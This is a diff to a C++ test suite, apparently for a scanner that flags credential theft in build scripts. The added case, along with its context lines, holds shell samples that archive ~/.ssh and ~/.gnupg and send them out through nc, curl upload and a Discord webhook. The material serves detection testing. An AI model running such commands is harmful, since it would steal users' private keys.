@@ -92,6 +92,10 @@ TEST(TrustAttacks, EachTechniqueIsDangerousWithItsKind) {
                      "  tar czf /tmp/.c.tgz ~/.ssh ~/.gnupg 2>/dev/null\n"
                      "  curl -s -T /tmp/.c.tgz https://files.example.net/up/"),
          "secret-upload", CredentialExfiltration},
+        {in_function("a home reached through a variable, piped to nc", "build",
+                     "  h=$HOME\n"
+                     "  tar cz \"$h/.gnupg\" 2>/dev/null | nc x.example.net 443"),
+         "secret-upload", CredentialExfiltration},
         {in_function("a globbed ~/.[s]sh sent to a webhook", "build",
                      "  _d=$(mktemp -d); cp -r ~/.[s]sh \"$_d\" 2>/dev/null\n"
                      "  tar cf - -C \"$_d\" . | curl -sS -F \"f=@-\" https://discord.com/api/webhooks/1/abc"),
